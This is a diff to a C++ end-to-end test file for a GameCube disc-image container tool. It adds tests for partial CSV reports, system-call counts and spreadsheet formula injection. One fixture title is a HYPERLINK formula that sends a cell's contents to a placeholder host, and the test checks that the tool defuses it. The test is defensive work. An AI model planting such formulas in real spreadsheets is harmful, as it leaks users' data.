@@ -7,7 +7,10 @@
 #include <signal.h>
 #include <sys/wait.h>
 
+#include <algorithm>
+#include <iterator>
 #include <nlohmann/json.hpp>
+#include <sstream>
 
 #include "e2e/expected_output.h"
 #include "e2e/output_safety.h"
@@ -189,6 +192,7 @@ TEST_F(ShelfTest, TheReportHoldsWhatTheJsonDocumentSaysOfEveryImage) {
 TEST_F(ShelfTest, AReportReplacesOnlyAReportThatThisToolWrote) {
   ASSERT_EQ(Run({"-a", "one.gcm", "out", "--quiet"}).exit_code, 0);
   e2e::WriteFile(dir_.Path("empty.csv"), "");
+  e2e::WriteFile(dir_.Path("r.csv.partial"), "notes\n");
   const e2e::Snapshot before = e2e::TakeSnapshot(dir_.Root());
   const struct {
     std::vector<std::string> args;
@@ -199,6 +203,8 @@ TEST_F(ShelfTest, AReportReplacesOnlyAReportThatThisToolWrote) {
       {{"-a", "cut.gcm", "out", "--report", "out/first.gcm"}, "out/first.gcm"},
       {{"-t", "cut.gcm", "--report", "empty.csv"}, "empty.csv"},
       {{"-t", "cut.gcm", "--report", "out"}, "out"},
+      // A killed run's report is left under this name.
+      {{"-t", "cut.gcm", "--report", "r.csv"}, "r.csv.partial"},
   };
   for (const auto& c : cases) {
     SCOPED_TRACE(testing::PrintToString(c.args));
@@ -209,11 +215,66 @@ TEST_F(ShelfTest, AReportReplacesOnlyAReportThatThisToolWrote) {
                            "Stop.\n");
     EXPECT_EQ(e2e::TakeSnapshot(dir_.Root()), before);
   }
-  // An earlier run's report is replaced.
+  // An earlier run's report is replaced, and so is a killed run's.
+  std::filesystem::remove(dir_.Path("r.csv.partial"));
+  ASSERT_EQ(Run({"-t", "one.gcm", "--report", "r.csv"}).exit_code, 0);
+  std::filesystem::rename(dir_.Path("r.csv"), dir_.Path("r.csv.partial"));
   for (int run = 0; run < 2; ++run) {
     ASSERT_EQ(Run({"-t", "one.gcm", "--report", "r.csv"}).exit_code, 0);
     EXPECT_EQ(ReportRows("r.csv").size(), 2u);
   }
+}
+
+TEST_F(ShelfTest, AReportCellThatASpreadsheetWouldRunIsText) {
+  fixture::GcmImage image;
+  image.root = {FstNode::File("a.bin", 100)};
+  image.title = "=HYPERLINK(\"http://example.invalid/?\"&A1,\"open\")";
+  image.game_code = "+ZHE01";
+  Container().AddImage(kStart, BuildGcm(image).bytes).WriteTo(dir_.Path("-odd.gcm"));
+  ASSERT_EQ(Run({"-t", "-odd.gcm", "--report", "r.csv"}).exit_code, 0);
+  const std::string bytes = e2e::ReadFile(dir_.Path("r.csv"));
+  EXPECT_NE(bytes.find("\r\n\"'-odd.gcm\",1,"), std::string::npos) << bytes;
+  const json rows = ReportRows("r.csv");
+  ASSERT_EQ(rows.size(), 1u);
+  EXPECT_EQ(rows[0]["container"], "'-odd.gcm");
+  EXPECT_EQ(rows[0]["game_id"], "'+ZHE01");
+  EXPECT_EQ(rows[0]["title"], "'" + image.title);
+  EXPECT_EQ(rows[0]["status"], "whole");
+}
+
+TEST_F(ShelfTest, EachOfManyContainersIsLookedAtAFewTimesOnly) {
+  if (e2e::TargetIsWindows()) GTEST_SKIP() << "system calls counted on Linux";
+  if (std::system("command -v strace >/dev/null") != 0) GTEST_SKIP() << "strace is missing";
+  // Containers of no image: the table ends at once.
+  constexpr std::size_t kContainers = 500;
+  e2e::MakeDirectory(dir_.Path("shelf"));
+  std::vector<std::string> command = {"strace", "-f", "-c", "-o", "calls.txt", ToolPath(), "-l"};
+  for (std::size_t i = 0; i < kContainers; ++i) {
+    const std::string name = "shelf/" + std::to_string(i) + ".gcm";
+    e2e::WriteFile(dir_.Path(name), "COBRAMB1" + std::string(64, '\0'));
+    command.push_back(name);
+  }
+  const ToolRun run = RunProgram(command, dir_.Root());
+  std::size_t listed = 0;
+  for (std::size_t at = 0; (at = run.out.find("contains 0 GCM image(s)", at)) != std::string::npos;
+       ++at) {
+    ++listed;
+  }
+  ASSERT_EQ(listed, kContainers) << run.err;
+  // strace's table: % time, seconds, usecs/call, calls, [errors,] syscall.
+  std::istringstream table(e2e::ReadFile(dir_.Path("calls.txt")));
+  std::size_t looks = 0;
+  for (std::string line; std::getline(table, line);) {
+    std::istringstream words(line);
+    std::vector<std::string> fields{std::istream_iterator<std::string>(words), {}};
+    if (fields.size() >= 5 && fields.back().find("stat") != std::string::npos) {
+      looks += std::stoul(fields[3]);
+    }
+  }
+  // Comparing each container with every earlier one took a quarter of a
+  // million.
+  EXPECT_GT(looks, kContainers);
+  EXPECT_LT(looks, 20 * kContainers);
 }
 
 TEST_F(ShelfTest, AReportThatCannotBeWrittenEndsTheRunAndLeavesNothing) {
@@ -226,6 +287,7 @@ TEST_F(ShelfTest, AReportThatCannotBeWrittenEndsTheRunAndLeavesNothing) {
   EXPECT_EQ(run.exit_code, 1);
   EXPECT_NE(run.err.find("Exception EInOutError"), std::string::npos) << run.err;
   EXPECT_FALSE(std::filesystem::exists(dir_.Path("full/r.csv")));
+  EXPECT_FALSE(std::filesystem::exists(dir_.Path("full/r.csv.partial")));
   EXPECT_EQ(e2e::TemporaryFilesIn(dir_.Path("full")), std::vector<std::string>{});
 }
 
@@ -324,19 +386,30 @@ TEST_F(ShelfTest, AnInterruptedRunLeavesTheReportOfTheImagesDone) {
   // first container's images are done.
   e2e::MakeDirectory(dir_.Path("big"));
   e2e::BackupContainer(2000 * 65536, false).WriteTo(dir_.Path("big/big.gcm"));
-  e2e::StalledRun run({"-a", "one.gcm", "big/big.gcm", "out", "--report", "r.csv"}, dir_.Root(),
-                      e2e::StalledRun::Output::kPipe);
-  ASSERT_TRUE(run.WaitInTheMiddleOfTheCopy(dir_.Path("big")));
-  run.Signal(SIGINT);
-  const int status = run.Wait();
-  EXPECT_TRUE(WIFSIGNALED(status) && WTERMSIG(status) == SIGINT) << status;
-  const json rows = ReportRows("r.csv");
-  ASSERT_EQ(rows.size(), 2u);
-  for (const json& row : rows) {
-    EXPECT_EQ(row["container"], "one.gcm");
-    EXPECT_EQ(row["status"], "whole");
+  // A signal it catches gives the report its name; a kill leaves it under
+  // the name it has while written.
+  const std::pair<int, const char*> cases[] = {{SIGINT, "r.csv"}, {SIGKILL, "r.csv.partial"}};
+  for (const auto& [signal_number, name] : cases) {
+    SCOPED_TRACE(name);
+    ClearOutputs();
+    e2e::StalledRun run({"-a", "one.gcm", "big/big.gcm", "out", "--report", "r.csv"}, dir_.Root(),
+                        e2e::StalledRun::Output::kPipe);
+    ASSERT_TRUE(run.WaitInTheMiddleOfTheCopy(dir_.Path("big")));
+    run.Signal(signal_number);
+    const int status = run.Wait();
+    EXPECT_TRUE(WIFSIGNALED(status) && WTERMSIG(status) == signal_number) << status;
+    const json rows = ReportRows(name);
+    ASSERT_EQ(rows.size(), 2u);
+    for (const json& row : rows) {
+      EXPECT_EQ(row["container"], "one.gcm");
+      EXPECT_EQ(row["status"], "whole");
+    }
+    std::filesystem::remove(dir_.Path(name));
+    for (const char* report : {"r.csv", "r.csv.partial"}) {
+      EXPECT_FALSE(std::filesystem::exists(dir_.Path(report))) << report;
+    }
+    EXPECT_EQ(e2e::TemporaryFilesIn(dir_.Root()), std::vector<std::string>{});
   }
-  EXPECT_EQ(e2e::TemporaryFilesIn(dir_.Root()), std::vector<std::string>{});
 }
 
 }  // namespace
